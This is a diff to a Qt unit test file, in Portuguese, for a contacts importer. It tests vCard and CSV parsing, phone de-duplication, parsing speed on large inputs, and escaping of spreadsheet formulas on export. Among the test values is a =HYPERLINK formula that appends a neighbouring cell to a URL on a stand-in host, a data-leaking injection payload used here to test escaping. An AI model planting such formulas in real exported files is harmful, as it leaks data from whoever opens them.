@@ -8,6 +8,7 @@
 #include "vcard.h"
 
 #include <QDir>
+#include <QElapsedTimer>
 #include <QFile>
 #include <QStringDecoder>
 #include <QTemporaryDir>
@@ -132,6 +133,18 @@ QStringList Descreve(const Leitura_Contatos &leitura)
     return linhas;
 }
 
+// Every contact's phone is its list of phones joined, each trimmed, none empty, none twice.
+void Confere_Telefones(const Leitura_Contatos &leitura)
+{
+    for (const Contato_Lido &lido : leitura.contatos) {
+        QCOMPARE(lido.contato.telefone, Junta_Telefones(lido.telefones));
+        for (const QString &telefone : lido.telefones)
+            QVERIFY2(!telefone.isEmpty() && telefone == Apara_Valor(telefone)
+                    && lido.telefones.count(telefone) == 1,
+                qPrintable(lido.telefones.join(u'|')));
+    }
+}
+
 QByteArray Fixture(const char *nome)
 {
     return Le_Bytes(QStringLiteral(DADOS_CONTATOS "/") + QLatin1String(nome));
@@ -186,8 +199,15 @@ private slots:
     void le_csv_data();
     void le_csv();
 
+    void formulas_neutralizadas_data();
+    void formulas_neutralizadas();
+    void leitura_linear_data();
+    void leitura_linear();
+
     void importa_data();
     void importa();
+    void importa_arquivos_de_outros_programas_data();
+    void importa_arquivos_de_outros_programas();
     void estados_de_saida_data();
     void estados_de_saida();
     void gravacao_que_falha_no_meio();
@@ -431,6 +451,36 @@ void tst_Contatos::le_vcard_data()
         << QByteArray("BEGIN:VCARD\r\nVERSION:2.1\r\nFN:Chefe\r\nAGENT:\r\nBEGIN:VCARD\r\nVERSION:2.1\r\n"
                       "FN:Secretária\r\nTEL:2\r\nEND:VCARD\r\nTEL:1\r\nEND:VCARD\r\n")
         << QStringList { QStringLiteral("Chefe | 1") };
+    QTest::newRow("cartão sem END fechado pelo BEGIN seguinte")
+        << Fixture("sem_end.vcf")
+        << QStringList { QStringLiteral("Abel Sem Fim | 1111 [sem END]"), QStringLiteral("Bia | 2222"),
+               QStringLiteral("Caio | 3333"), QStringLiteral("Dora | 4444"), QStringLiteral("Edu | 5555"),
+               QStringLiteral("Fábio | 6666") };
+    QTest::newRow("BEGIN depois de um AGENT com valor, ou de outra linha depois do AGENT")
+        << QByteArray("BEGIN:VCARD\r\nFN:Chefe\r\nAGENT;VALUE=uri:CID:sec\r\nBEGIN:VCARD\r\nFN:Outro\r\nEND:"
+                      "VCARD\r\n"
+                      "BEGIN:VCARD\r\nFN:Gil\r\nAGENT:\r\nTEL:1\r\nBEGIN:VCARD\r\nFN:Ivo\r\nEND:VCARD\r\n")
+        << QStringList { QStringLiteral("Chefe |  [sem END]"), QStringLiteral("Outro | "),
+               QStringLiteral("Gil | 1 [sem END]"), QStringLiteral("Ivo | ") };
+    QTest::newRow("cartão de AGENT sem END: o seguinte começa de novo")
+        << QByteArray("BEGIN:VCARD\r\nFN:Chefe\r\nAGENT:\r\nBEGIN:VCARD\r\nFN:Sec\r\nTEL:2\r\n"
+                      "BEGIN:VCARD\r\nFN:Zeca\r\nTEL:3\r\nEND:VCARD\r\n")
+        << QStringList { QStringLiteral("Chefe |  [sem END]"), QStringLiteral("Zeca | 3") };
+    QTest::newRow("três telefones, o preferido primeiro")
+        << Fixture("tres_telefones.vcf")
+        << QStringList { QStringLiteral(
+               "Patrícia Gomes | (31) 98888-0000 / (31) 3333-0000 / (31) 3444-0000") };
+    QTest::newRow("telefones vazios e repetidos uma vez só") << QByteArray(
+        "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Rita\r\nTEL:1\r\nTEL:  \r\nTEL;TYPE=CELL: 1 \r\n"
+        "TEL;VALUE=uri:tel:2\r\nTEL:2\r\nEND:VCARD\r\n") << QStringList { QStringLiteral("Rita | 1 / 2") };
+    for (const char *utf16 : { "utf16be.vcf", "utf16le.vcf" })
+        QTest::newRow(utf16) << Fixture(utf16)
+                             << QStringList { QStringLiteral("Conceição Ávila Nunes | +55 31 99999-0000"),
+                                    QStringLiteral("Øyvind | 1") };
+    QTest::newRow("linha sem dois-pontos terminada em = e dobrada, e aspas abertas num parâmetro")
+        << QByteArray(
+               "BEGIN:VCARD\r\nFN:Ana\r\nX=\r\n =\r\n =\r\nX;P=\"\r\n :=\r\n :=\r\nTEL:1\r\nEND:VCARD\r\n")
+        << QStringList { QStringLiteral("Ana | 1") };
     QTest::newRow("último cartão sem END") << QByteArray("BEGIN:VCARD\r\nFN:Ivo\r\nTEL:5\r\n")
                                            << QStringList { QStringLiteral("Ivo | 5 [sem END]") };
     QTest::newRow("texto que não é vCard")
@@ -446,7 +496,9 @@ void tst_Contatos::le_vcard()
     QFETCH(QByteArray, bytes);
     QFETCH(QStringList, esperado);
     QVERIFY(!bytes.startsWith("<ausente>"));
-    QCOMPARE(Descreve(Le_Vcard(bytes)), esperado);
+    const Leitura_Contatos leitura = Le_Vcard(bytes);
+    QCOMPARE(Descreve(leitura), esperado);
+    Confere_Telefones(leitura);
 }
 
 void tst_Contatos::le_csv_data()
@@ -466,6 +518,38 @@ void tst_Contatos::le_csv_data()
         << QStringList { QStringLiteral("Dora\r\nLima | 1"), QStringLiteral("[sem nome] 4"),
                QStringLiteral("Eva | 3") };
     QTest::newRow("só o cabeçalho") << QByteArray("Nome,Telefone,Letra,Página,Posição") << QStringList {};
+    QTest::newRow("Outlook em português: Nome ao lado de Sobrenome é o primeiro nome")
+        << QByteArray("\"Nome\",\"Segundo Nome\",\"Sobrenome\",\"Telefone comercial\",\"Telefone "
+                      "celular\",\"Fax comercial\"\r\n"
+                      "\"Ana\",\"Maria\",\"Braga\",\"3333-0000\",\"98888-0000\",\"3333-0001\"\r\n"
+                      "\"\",\"\",\"Castro\",\"\",\"\",\"\"\r\n")
+        << QStringList { QStringLiteral("Ana Maria Braga | 3333-0000 / 98888-0000 / 3333-0001"),
+               QStringLiteral("Castro | ") };
+    QTest::newRow("nome completo antes das partes; organização quando não há nome")
+        << QByteArray("Display Name,First Name,Last Name,Organization,Mobile Number,Work Phone\n"
+                      "Dona Cida,Aparecida,Lopes,,1,2\n,Aparecida,Lopes,,,\n,,,Bar do Léo,3,\n,,,,4,\n")
+        << QStringList { QStringLiteral("Dona Cida | 1 / 2"), QStringLiteral("Aparecida Lopes | "),
+               QStringLiteral("Bar do Léo | 3"), QStringLiteral("[sem nome] 5") };
+    QTest::newRow("Google: valores separados por :::, o rótulo com * primeiro, Phonetic não é telefone")
+        << QByteArray("First Name,Phonetic First Name,Phone 1 - Label,Phone 1 - Value,Phone 2 - Label,Phone "
+                      "2 - Value\r\n"
+                      "Rui,Hui,Mobile,1 ::: 2 ::: 1,* Work,3 ::: 4\r\n")
+        << QStringList { QStringLiteral("Rui | 3 / 4 / 1 / 2") };
+    QTest::newRow("separador do cabeçalho: ; com vírgulas entre aspas, e tabulação")
+        << QByteArray("\"Nome\";Telefone;\"a,b,c\"\r\nAna, a Bia;1,2;x\r\n")
+        << QStringList { QStringLiteral("Ana, a Bia | 1,2") };
+    QTest::newRow("tabulação") << QByteArray("Nome\tTelefone\tPágina\r\nAna;Bia\t1,2\t3\r\n")
+                               << QStringList { QStringLiteral("Ana;Bia | 1,2") };
+    QTest::newRow("UTF-16 BE com BOM")
+        << QByteArray("\xFE\xFF\0N\0o\0m\0e\0,\0T\0e\0l\0\r\0\n\0J\0\xE9\0,\0\x31\0\r\0\n", 34)
+        << QStringList { QStringLiteral("Jé | 1") };
+    QTest::newRow("a marca de fórmula sai na leitura")
+        << QByteArray("Nome,Telefone\r\nAna,'=1+1\r\n'-Bia-,'+55 11\r\nCid,''=x\r\nDavi,'abc\r\n")
+        << QStringList { QStringLiteral("Ana | =1+1"), QStringLiteral("-Bia- | +55 11"),
+               QStringLiteral("Cid | '=x"), QStringLiteral("Davi | 'abc") };
+    QTest::newRow("colunas a mais e a menos numa linha")
+        << QByteArray("Nome,Telefone,Letra\r\nAna\r\nBia,2,B,x,y,z\r\n")
+        << QStringList { QStringLiteral("Ana | "), QStringLiteral("Bia | 2") };
     QTest::newRow("cabeçalho sem coluna de nome")
         << QByteArray("E-mail,Phone\r\nana@x.invalid,1\r\n")
         << QStringList { QStringLiteral(
@@ -497,7 +581,94 @@ void tst_Contatos::le_csv()
 {
     QFETCH(QByteArray, bytes);
     QFETCH(QStringList, esperado);
-    QCOMPARE(Descreve(Le_Csv(bytes)), esperado);
+    const Leitura_Contatos leitura = Le_Csv(bytes);
+    QCOMPARE(Descreve(leitura), esperado);
+    Confere_Telefones(leitura);
+}
+
+void tst_Contatos::formulas_neutralizadas_data()
+{
+    QTest::addColumn<QString>("valor");
+    QTest::addColumn<QString>("celula"); // as the export writes it
+
+    QTest::newRow("HYPERLINK com a célula vizinha")
+        << QStringLiteral("=HYPERLINK(\"http://x.invalid/?x=\"&A2;\"ligar\")")
+        << QStringLiteral("\"'=HYPERLINK(\"\"http://x.invalid/?x=\"\"&A2;\"\"ligar\"\")\"");
+    QTest::newRow("=1+1") << QStringLiteral("=1+1") << QStringLiteral("'=1+1");
+    QTest::newRow("= só") << QStringLiteral("=") << QStringLiteral("'=");
+    QTest::newRow("@") << QStringLiteral("@SUM(A1:A9)") << QStringLiteral("'@SUM(A1:A9)");
+    QTest::newRow("- com letras") << QStringLiteral("-Ana-") << QStringLiteral("'-Ana-");
+    QTest::newRow("+ sem algarismo") << QStringLiteral("+") << QStringLiteral("'+");
+    QTest::newRow("+ com letras") << QStringLiteral("+55 11 ramal 2") << QStringLiteral("'+55 11 ramal 2");
+    QTest::newRow("tabulação") << QStringLiteral("\tAna") << QStringLiteral("'\tAna");
+    QTest::newRow("CR") << QStringLiteral("\r=1") << QStringLiteral("\"'\r=1\"");
+    QTest::newRow("apóstrofo antes de uma fórmula") << QStringLiteral("'=x") << QStringLiteral("''=x");
+    QTest::newRow("dois apóstrofos antes de um -") << QStringLiteral("''-x") << QStringLiteral("'''-x");
+    QTest::newRow("apóstrofo com texto") << QStringLiteral("'abc") << QStringLiteral("'abc");
+    QTest::newRow("apóstrofo só") << QStringLiteral("'") << QStringLiteral("'");
+    QTest::newRow("telefone com +") << QStringLiteral("+55 (11) 3333-4444")
+                                    << QStringLiteral("+55 (11) 3333-4444");
+    QTest::newRow("telefone com - . /") << QStringLiteral("-11.3333/4444") << QStringLiteral("-11.3333/4444");
+    QTest::newRow("telefone feito só de algarismos e sinais")
+        << QStringLiteral("+1+1") << QStringLiteral("+1+1");
+    QTest::newRow("telefone com apóstrofo") << QStringLiteral("'+55 11") << QStringLiteral("''+55 11");
+    QTest::newRow("texto comum") << QStringLiteral("Ana = Bia") << QStringLiteral("Ana = Bia");
+}
+
+// A cell a spreadsheet would evaluate gets an apostrophe before it, unless it is plainly a
+// phone number; reading takes the apostrophe off again, so the export comes back exactly,
+// as a name and as a phone.
+void tst_Contatos::formulas_neutralizadas()
+{
+    QFETCH(QString, valor);
+    QFETCH(QString, celula);
+    const QList<Contato_Guardado> contatos = { { { valor, QStringLiteral("1") }, u'A', 1, 1 },
+        { { QStringLiteral("Ana"), valor }, u'A', 1, 2 } };
+    const QByteArray escrito = Formata_Csv(contatos);
+    QCOMPARE(escrito,
+        "\xEF\xBB\xBF"
+            + QStringLiteral("Nome,Telefone,Letra,Página,Posição\r\n%1,1,A,1,1\r\nAna,%1,A,1,2\r\n")
+                  .arg(celula)
+                  .toUtf8());
+    QCOMPARE(Descreve(Le_Csv(escrito)),
+        (QStringList { valor + QStringLiteral(" | 1"), QStringLiteral("Ana | ") + valor }));
+}
+
+void tst_Contatos::leitura_linear_data()
+{
+    QTest::addColumn<bool>("vcard");
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::addColumn<QStringList>("esperado");
+
+    constexpr int Linhas = 1 << 21; // 8 MiB of lines of four bytes
+    QTest::newRow("vCard: linha sem dois-pontos terminada em = e dobrada")
+        << true
+        << (QByteArray("BEGIN:VCARD\r\nFN:Ana\r\nX=\r\n") + QByteArray(" =\r\n").repeated(Linhas)
+               + "END:VCARD\r\n")
+        << QStringList { QStringLiteral("Ana | ") };
+    QTest::newRow("vCard: aspas abertas num parâmetro, linhas dobradas com dois-pontos")
+        << true
+        << (QByteArray("BEGIN:VCARD\r\nFN:Ana\r\nX;P=\"\r\n") + QByteArray(" :=\r\n").repeated(Linhas)
+               + "END:VCARD\r\n")
+        << QStringList { QStringLiteral("Ana | ") };
+    QTest::newRow("CSV: linhas em branco")
+        << false << (QByteArray("Nome,Telefone\r\n") + QByteArray("\r\n").repeated(2 * Linhas) + "Ana,1\r\n")
+        << QStringList { QStringLiteral("Ana | 1") };
+}
+
+// Shapes that once took minutes at one megabyte: at 8 MiB each now takes well under a second
+// (the bound leaves room for a sanitized build on a busy machine).
+void tst_Contatos::leitura_linear()
+{
+    QFETCH(bool, vcard);
+    QFETCH(QByteArray, bytes);
+    QFETCH(QStringList, esperado);
+    QElapsedTimer relogio;
+    relogio.start();
+    const Leitura_Contatos leitura = vcard ? Le_Vcard(bytes) : Le_Csv(bytes);
+    const qint64 ms = relogio.elapsed();
+    QCOMPARE(Descreve(leitura), esperado);
+    QVERIFY2(ms < 10000, qPrintable(QStringLiteral("%1 ms").arg(ms)));
 }
 
 void tst_Contatos::importa_data()
@@ -599,6 +770,90 @@ void tst_Contatos::importa()
     QCOMPARE(execucao.saida, relato);
     QCOMPARE(execucao.status, status);
     const QString diferenca = Diferenca_Agenda(antes + novas);
+    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
+}
+
+void tst_Contatos::importa_arquivos_de_outros_programas_data()
+{
+    QTest::addColumn<QString>("fixture");
+    QTest::addColumn<QString>("resumo"); // the report's last line
+    QTest::addColumn<Agenda>("novas");
+
+    QTest::newRow("Google, cabeçalho antigo")
+        << QStringLiteral("google_antigo.csv")
+        << QStringLiteral("4 importados, 0 já existentes, 1 não importados")
+        << Agenda { { u'A', 1, 1, QStringLiteral("Ana Souza"),
+                        QStringLiteral("+55 11 91234-5678 / +55 11 95555-0000 / (11) 3333-4444") },
+               { u'B', 1, 1, QStringLiteral("Bruno Henrique Dias"),
+                   QStringLiteral("99999-1111 / 3232-1111") },
+               { u'P', 1, 1, QStringLiteral("Padaria Estrela"), QStringLiteral("3030-2020") },
+               { u'G', 1, 1, QStringLiteral("Gustavo Antunes"), QString() } };
+    QTest::newRow("Google, cabeçalho novo")
+        << QStringLiteral("google_novo.csv")
+        << QStringLiteral("4 importados, 0 já existentes, 0 não importados")
+        << Agenda { { u'C', 1, 1, QStringLiteral("Camila Rocha Pereira"),
+                        QStringLiteral("+55 21 98888-1234 / +55 21 2222-1234 / +55 21 2222-5678") },
+               { u'T', 1, 1, QStringLiteral("Tomás"), QStringLiteral("3111-0000 / 91111-0000") },
+               { u'O', 1, 1, QStringLiteral("Oficina do Zé"), QStringLiteral("4004-0000") },
+               { u'L', 1, 1, QStringLiteral("Luiz Mendonça"), QString() } };
+    QTest::newRow("Outlook, Windows-1252")
+        << QStringLiteral("outlook_1252.csv")
+        << QStringLiteral("3 importados, 0 já existentes, 0 não importados")
+        << Agenda { { u'C', 1, 1, QStringLiteral("Carlos Eduardo Magalhães"),
+                        QStringLiteral("(11) 98765-4321 / (11) 4004-1000") },
+               { u'F', 1, 1, QStringLiteral("Farmácia São João"), QStringLiteral("3322-1100 / 3322-1101") },
+               { u'H', 1, 1, QStringLiteral("Heloísa Brandão"),
+                   QStringLiteral("97000-0000 / 2525-0000 / 2525-0001") } };
+    QTest::newRow("Thunderbird") << QStringLiteral("thunderbird.csv")
+                                 << QStringLiteral("3 importados, 0 já existentes, 0 não importados")
+                                 << Agenda { { u'D', 1, 1, QStringLiteral("Diego Ramos (trabalho)"),
+                                                 QStringLiteral("3131-0000 / 97777-0000") },
+                                        { u'L', 1, 1, QStringLiteral("Lúcia Prates"),
+                                            QStringLiteral("3030-4545") },
+                                        { u'N', 1, 1, QStringLiteral("Nelson"), QString() } };
+    QTest::newRow("planilha em português: ponto e vírgula, Windows-1252")
+        << QStringLiteral("planilha_ponto_e_virgula_1252.csv")
+        << QStringLiteral("5 importados, 0 já existentes, 0 não importados")
+        << Agenda { { u'J', 1, 1, QStringLiteral("José Araújo"),
+                        QStringLiteral("+55 11 3333-4444 / +55 11 98888-0000") },
+               { u'L', 1, 1, QStringLiteral("Lima; Filhos & Cia"), QStringLiteral("99") },
+               { u'M', 1, 1, QStringLiteral("Maria da Conceição"), QStringLiteral("(21) 2222-3333") },
+               { u'H', 1, 1, QStringLiteral("Helena"), QStringLiteral("-1") },
+               { u'R', 1, 1, QStringLiteral("Rui"), QString() } };
+    QTest::newRow("texto Unicode do Excel: UTF-16 e tabulação")
+        << QStringLiteral("excel_unicode_utf16le.csv")
+        << QStringLiteral("2 importados, 0 já existentes, 0 não importados")
+        << Agenda { { u'S', 1, 1, QStringLiteral("Sérgio Ürmeç"), QStringLiteral("+90 212 555 0000") },
+               { u'W', 1, 1, QStringLiteral("Wanda Œuvre €"), QStringLiteral("1\t2") } };
+    QTest::newRow("vCard com três telefones")
+        << QStringLiteral("tres_telefones.vcf")
+        << QStringLiteral("1 importados, 0 já existentes, 0 não importados")
+        << Agenda { { u'P', 1, 1, QStringLiteral("Patrícia Gomes"),
+               QStringLiteral("(31) 98888-0000 / (31) 3333-0000 / (31) 3444-0000") } };
+    QTest::newRow("seis cartões, o primeiro sem END")
+        << QStringLiteral("sem_end.vcf") << QStringLiteral("6 importados, 0 já existentes, 0 não importados")
+        << Agenda { { u'A', 1, 1, QStringLiteral("Abel Sem Fim"), QStringLiteral("1111") },
+               { u'B', 1, 1, QStringLiteral("Bia"), QStringLiteral("2222") },
+               { u'C', 1, 1, QStringLiteral("Caio"), QStringLiteral("3333") },
+               { u'D', 1, 1, QStringLiteral("Dora"), QStringLiteral("4444") },
+               { u'E', 1, 1, QStringLiteral("Edu"), QStringLiteral("5555") },
+               { u'F', 1, 1, QStringLiteral("Fábio"), QStringLiteral("6666") } };
+}
+
+// Files as other programs write them, imported into a folder with no store yet: every page
+// is compared with what the expected entries make.
+void tst_Contatos::importa_arquivos_de_outros_programas()
+{
+    QFETCH(QString, fixture);
+    QFETCH(QString, resumo);
+    QFETCH(Agenda, novas);
+    const QString arquivo = Arquivo(fixture);
+    QVERIFY(QFile::copy(QStringLiteral(DADOS_CONTATOS "/") + fixture, arquivo));
+
+    const Execucao execucao = Executa(Importa_Contatos, arquivo);
+    QCOMPARE(execucao.erros, QString());
+    QVERIFY2(execucao.saida.endsWith(resumo + u'\n'), qPrintable(execucao.saida));
+    const QString diferenca = Diferenca_Agenda(novas);
     QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
 }
 
